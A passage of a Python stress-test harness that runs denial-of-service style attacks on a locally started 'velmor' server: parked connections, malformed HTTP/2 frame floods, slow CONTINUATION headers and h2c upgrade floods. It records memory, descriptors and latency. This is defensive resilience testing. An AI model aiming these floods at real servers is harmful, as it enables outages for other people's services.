        count = args.upgrade_connections if upgrade else args.h1_park_connections
        length = args.upgrade_body if upgrade else args.h1_park_length
        head = (h2c_upgrade_head if upgrade else h1_park_head)(port, park, length)
        for share in split(count, args.processes):
            spawn(h1_sender, port, head, length, share, until, stop, results, upgrade)
    elif kind == "h1-depart":
        head = h1_park_head(port, f"/park?{args.depart_hold:g}", args.depart_body)
        for share in split(args.depart_connections, args.processes):
            spawn(h1_sender, port, head, args.depart_body, share, until, stop, results, False, 64,
                  True)
    elif kind.startswith("h2-malformed"):
        batch = 2048  # the granularity of the count of frames sent
        batches = malformed_batches(port, args.malformed_frames, batch)
        start = time.monotonic()  # building the frames is not part of the attack
        until = start + attack_seconds(kind, args)
        sock = connect(port)
        sock.sendall(CLIENT_START + SETTINGS_ACK)
        sent_frames = MP.Value("q", 0)
        sender_done = MP.Event()
        reading = kind == "h2-malformed-read"
        if reading:
            spawn(malformed_reader, sock, until + 2.0, stop, sender_done, sent_frames, start,
                  results)
        spawn(malformed_sender, sock, batches, batch, args.malformed_frames, until, stop,
              sender_done, sent_frames, results, not reading)
        sock.close()  # the children hold it
    elif kind == "slow-continuation":
        frame_size = min(server_settings(port).get(MAX_FRAME_SIZE, DEFAULT_FRAME_SIZE), 1 << 20)
        for share in split(args.continuation_connections, args.processes):
            spawn(continuation_client, port, share, args.continuation_block, frame_size,
                  args.continuation_fill, args.continuation_hold, stop, results)
    else:
        raise ValueError(kind)
    return procs, start


def malformed_sender(sock: socket.socket, batches: list[bytes], per_batch: int, total: int,
                     until: float, stop, sender_done, sent_frames, results,
                     read_after: bool) -> None:
    """Writes the batches as fast as the socket takes them; a batch counts as sent once the
    kernel took all of it. With `read_after`, reads what the server sent once it is done."""
    sizes = [per_batch] * (len(batches) - 1) + [total - per_batch * (len(batches) - 1)]
    stats = {"sender_end": "all sent", "frames_sent": 0, "send_seconds": 0.0}
    start = last_progress = time.monotonic()
    sock.settimeout(0.2)
    try:
        for data, count in zip(batches, sizes):
            view = memoryview(data)
            progress = time.monotonic()
            while view:
                if stop.is_set():
                    raise InterruptedError("stopped: the connection ended")
                now = time.monotonic()
                if now - progress > STALL_S:
                    raise TimeoutError(f"gave up: the server read nothing for {STALL_S:g} s")
                if now > until:
                    raise TimeoutError("gave up: out of time")
                try:
                    view = view[sock.send(view):]
                    progress = time.monotonic()
                except socket.timeout:
                    continue
            with sent_frames.get_lock():
                sent_frames.value += count
            last_progress = time.monotonic()
    except (InterruptedError, TimeoutError) as e:
        stats["sender_end"] = str(e)
    except OSError as e:
        stats["sender_end"] = f"connection ended ({type(e).__name__})"
    stats["frames_sent"] = sent_frames.value
    stats["send_seconds"] = last_progress - start  # until the last whole batch went out
    sender_done.set()
    if read_after:
        found = read_server_frames(sock, time.monotonic() + 2.0, None, None, start)
        found["goaway_after_s"] = None  # read only now: when it was sent is unknown
        stats.update(found)
    results.put(stats)


def split(total: int, parts: int) -> list[int]:
    parts = max(1, min(parts, total))
    return [total // parts + (1 if i < total % parts else 0) for i in range(parts)]


def run_attack(kind: str, name: str, args: argparse.Namespace, log_dir: Path) -> Outcome:
    server = start_server(name, log_dir, args.velmor_python)
    try:
        pid = serving_pid(server)
        stop = MP.Event()
        results = MP.Queue()
        sampler = Sampler(pid, int(args.rss_limit_mb * 1024), stop)
        prober = Prober(server.port)
        time.sleep(0.3)  # let the start-up settle
        start_kib = vm_kib(pid)
        fds_start = descriptors(pid)
        sampler.start()
        procs, start = launch(kind, server.port, args, stop, results)
        prober.start()
        reports = []
        deadline = start + attack_seconds(kind, args) + 30
        while len(reports) < len(procs) and time.monotonic() < deadline:
            try:
                reports.append(results.get(timeout=0.2))
            except Exception:  # queue.Empty
                if not any(p.is_alive() for p in procs) and results.empty():
                    break
        for p in procs:
            p.join(timeout=5)
            if p.is_alive():
                p.kill()
                p.join()
        ended = time.monotonic()
        settle_from = ended
        figures = merge(reports)
        if kind == "h1-depart":
            # The clients reset at `ended`. Their runs started before and sleep on for
            # --depart-hold from their start: all have ended by `ended` + --depart-hold.
            time.sleep(1.0)
            figures["dropped_growth_mb"] = (vm_kib(pid) - start_kib) / 1024
            figures["dropped_fds"] = descriptors(pid)
            settle_from = ended + args.depart_hold
            time.sleep(max(0.0, settle_from - time.monotonic()))
        time.sleep(args.settle)
        after = settle_from + args.settle
        fds_after = descriptors(pid)
        prober.done.set()
        sampler.done.set()
        prober.join(timeout=15)
        sampler.join()
        return Outcome(kind, name, start_kib, max(sampler.peak(), start_kib),
                       sampler.value_at(after) or vm_kib(pid), sampler.tripped, prober.latencies,
                       prober.failures, ended - start, figures, fds_start, fds_after)
    finally:
        stop_server(server)


# ---- printing --------------------------------------------------------------------------------

def describe(o: Outcome) -> str:
    f = o.figures
    if o.kind in ("h2-park", "h2-starve"):
        endings = {}
        for e in f.get("endings", []):
            endings[e] = endings.get(e, 0) + 1
        return (f"{f.get('data_bytes', 0) / MiB:,.1f} MiB of DATA sent on {f.get('streams_opened', 0)} "
                f"streams over {f.get('connections', 0)} connections; {f.get('streams_reset', 0)} "
                f"streams reset by the server; connections ended by it: {endings or 0}")
    if o.kind in ("h1-park", "h2c-upgrade", "h1-depart"):
        failed = f" ({f['connect_failures']} failed to connect)" if f.get("connect_failures") else ""
        dropped = (f"; 1 s after the resets: RSS {f['dropped_growth_mb']:+,.0f} MB, "
                   f"{f['dropped_fds']} descriptors (after: once the runs ended)"
                   if "dropped_fds" in f else "")
        return (f"{f.get('connections', 0)} connections{failed} sent {f.get('body_bytes', 0) / MiB:,.1f} MiB "
                f"of body ({f.get('bodies_complete', 0)} bodies whole); ended by the server: "
                f"{f.get('ended_by_server', 0)}; answers: {f.get('statuses') or 'none'}{dropped}")
    if o.kind.startswith("h2-malformed"):
        goaway = f.get("goaway")
        if goaway:
            at = f.get("frames_sent_at_goaway")
            last = f.get("goaway_last_stream")
            when = f.get("goaway_after_s")
            ended = (f"GOAWAY {goaway}" + (f" after {when:.2f} s" if when is not None else "")
                     + (f", {at:,} frames sent by then" if at is not None else "")
                     + (f", its last stream {last} (frame {(last + 1) // 2:,})" if last else ""))
        else:
            ended = "no GOAWAY seen" + (" (the server closed)" if f.get("closed_by_server") else "")
        return (f"{f.get('frames_sent', 0):,} frames sent in {f.get('send_seconds', 0):.2f} s "
                f"({f.get('sender_end', '')}); {ended}; RST_STREAM received: "
                f"{f.get('rst_streams', 0):,} {f.get('rst_codes') or ''}")
    if o.kind == "slow-continuation":
        ends = sorted(f.get("end_after_s", []))
        when = (f", after {statistics.median(ends):.1f} s median, {ends[-1]:.1f} s last" if ends else "")
        return (f"{f.get('connections', 0)} connections sent {f.get('frames_sent', 0):,} frames, "
                f"{f.get('block_bytes', 0) / MiB:,.1f} MiB of header block; ended by the server: "
                f"{f.get('ended_by_server', 0)}{when}; GOAWAYs: {f.get('goaways') or 'none'}")
    return repr(f)


def print_outcome(o: Outcome) -> None:
    lat = sorted(o.probes)
    p50 = f"{statistics.median(lat) * 1000:.1f}" if lat else "-"
    worst = f"{lat[-1] * 1000:.1f}" if lat else "-"
    capped = " (stopped: RSS limit)" if o.capped else ""
    print(f"{o.kind:<20} {o.server:<10} {o.start_kib / 1024:>8.0f} {o.peak_growth_mb:>10.0f} "
          f"{o.after_growth_mb:>10.0f} {o.fds_start:>7}>{o.fds_after:<7} {len(lat):>6} "
          f"{o.probe_failures:>6} {p50:>8} {worst:>8}{capped}", flush=True)
    print(f"{'':20} {describe(o)}", flush=True)


def sizes(text: str) -> int:
    """A byte count: 1048576, 512KiB, 1MiB, 1GiB."""
    text = text.strip()
    for suffix, unit in (("GiB", GiB), ("MiB", MiB), ("KiB", KiB), ("G", GiB), ("M", MiB), ("K", KiB)):
        if text.endswith(suffix):
            return int(float(text[:-len(suffix)]) * unit)
    return int(text)


def parser() -> argparse.ArgumentParser:
    p = argparse.ArgumentParser(description=__doc__.split("\n\n")[0])
    p.add_argument("--only", default="", help=f"kinds and/or servers ({', '.join(KINDS + SERVERS)}); "
                   "`h2-malformed` selects both of its variants")
    p.add_argument("--velmor-python", default=sys.executable, help="the Python that runs velmor")
    p.add_argument("--settle", type=float, default=5.0, help="seconds after the attack (default 5)")
    p.add_argument("--rss-limit-mb", type=float, default=1800.0,
                   help="stop an attack once the server's RSS passes this (default 1800)")
    p.add_argument("--processes", type=int, default=4,
                   help="client processes for the many-connection attacks (default 4)")
    p.add_argument("--h2-park-connections", type=int, default=4)
    p.add_argument("--h2-park-streams", type=int, default=100)
    p.add_argument("--h2-park-seconds", type=float, default=4.0)
    p.add_argument("--h1-park-connections", type=int, default=400)
    p.add_argument("--h1-park-length", type=sizes, default=GiB, help="declared body length (1GiB)")
    p.add_argument("--h1-park-seconds", type=float, default=5.0)
    p.add_argument("--malformed-frames", type=int, default=2_000_000)
    p.add_argument("--malformed-seconds", type=float, default=30.0,
                   help="the most a malformed sender keeps trying (default 30)")
    p.add_argument("--continuation-connections", type=int, default=1000)
    p.add_argument("--continuation-block", type=sizes, default=504 * KiB,
                   help="header block bytes per connection (default 504KiB)")
    p.add_argument("--continuation-fill", type=float, default=5.0,
                   help="seconds over which each block is sent (default 5)")
    p.add_argument("--continuation-hold", type=float, default=12.0,
                   help="seconds after the first frame a connection is held at most (default 12)")
    p.add_argument("--upgrade-connections", type=int, default=1000)
    p.add_argument("--upgrade-body", type=sizes, default=MiB, help="body of each upgrade (1MiB)")
    p.add_argument("--upgrade-seconds", type=float, default=5.0)
    p.add_argument("--depart-connections", type=int, default=1000)
    p.add_argument("--depart-body", type=sizes, default=MiB, help="body of each upload (1MiB)")
    p.add_argument("--depart-seconds", type=float, default=3.0,
                   help="seconds after the start the clients reset (default 3)")
    p.add_argument("--depart-hold", type=float, default=10.0,
                   help="seconds each application sleeps from its start (default 10)")
    return p


def selection(only: str) -> tuple[list[str], list[str]]:
    names = {s.strip() for s in only.split(",") if s.strip()}
    kinds = {k for k in KINDS for n in names if k == n or k.startswith(n + "-") and n == "h2-malformed"}
    servers = names & set(SERVERS)
    unknown = names - set(SERVERS) - set(KINDS) - {"h2-malformed"}
    if unknown:
        raise SystemExit(f"--only: unknown names {sorted(unknown)}")
    return ([k for k in KINDS if not kinds or k in kinds],
            [s for s in SERVERS if not servers or s in servers])


def main(argv: list[str] | None = None) -> int:
    args = parser().parse_args(argv)
    kinds, servers = selection(args.only)
    log_dir = Path(tempfile.mkdtemp(prefix="velmor-held-input-"))
    print(f"machine: {os.cpu_count()} CPUs, load average {os.getloadavg()[0]:.1f}; velmor from "
          f"{args.velmor_python}; RSS of the serving process in MB, growth above its start; "
          f"fresh GET / every {PROBE_INTERVAL_S * 1000:.0f} ms; after = {args.settle:g} s after "
          f"the attack")
    print(f"{'attack':<20} {'server':<10} {'start MB':>8} {'peak +MB':>10} {'after +MB':>10} "
          f"{'fds start>after':>15} {'probes':>6} {'failed':>6} {'p50 ms':>8} {'max ms':>8}")
    for kind in kinds:
        for name in PEERS[kind]:
            if name in servers:
                print_outcome(run_attack(kind, name, args, log_dir))
    print(f"server logs: {log_dir}")
    return 0


if __name__ == "__main__":
    sys.exit(main())
